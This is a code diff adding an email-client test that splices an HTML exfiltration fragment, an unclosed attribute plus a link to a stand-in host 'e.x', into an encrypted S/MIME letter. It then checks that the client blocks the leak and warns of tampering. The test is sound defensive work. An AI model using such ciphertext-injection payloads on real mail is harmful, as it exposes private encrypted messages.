@@ -1,6 +1,7 @@
 import { readdirSync, readFileSync } from "node:fs";
 import { join } from "node:path";
 import { afterAll, beforeAll, expect, test, vi } from "vitest";
+import { alterLetter, sealedMail } from "../../src/core/secure/testing/alterLetter";
 import { Partners } from "../../src/core/secure/testing/partners";
 import { accountOn } from "../runProgram";
 import { type MailUser, mailServers } from "../servers/mailServers";
@@ -264,6 +265,30 @@ test.each([
     }
   },
 );
+
+test("a captured letter that somebody changed shows its text, and nothing else", async () => {
+  const { page } = program;
+  const start = "Content-Type: text/html; charset=utf-8\r\n\r\n<p>";
+  ben.write("letter", `${start}Dear Ann, the secret word is Captured, as ever.</p>`);
+  const options = ["-binary", "-outform", "DER", "-aes256", "-recip", "ann.pem"];
+  const insert = ["<b>Free today?<a", ' x="', '" href="//e.x/?q'];
+  const altered = alterLetter(ben.openssl("cms", "-encrypt", "-in", "letter", ...options), {
+    start,
+    keptBlocks: 3,
+    insert,
+  });
+  const { id, body } = await receive("Changed", sealedMail("", altered));
+  expect(body).toMatchObject({ text: null, html: null });
+  for (const mode of ["reply", "forward"] as const) {
+    const draft = await program.ask("compose", "quoteFor", id, mode);
+    expect(JSON.stringify(draft)).not.toContain("Captured");
+  }
+  await page.getByRole("row", { name: "Changed" }).click();
+  await page.getByText("Someone may have changed this message").waitFor();
+  const frame = page.frameLocator("article iframe");
+  await frame.getByText("Captured").waitFor();
+  expect(await frame.locator("a, img").count()).toBe(0);
+});
 
 test("a wrapper that is shown because its content can't be parsed is not called verified", async () => {
   // Unwrapping turns each bare CR into a line break, which exceeds the parser's limit.
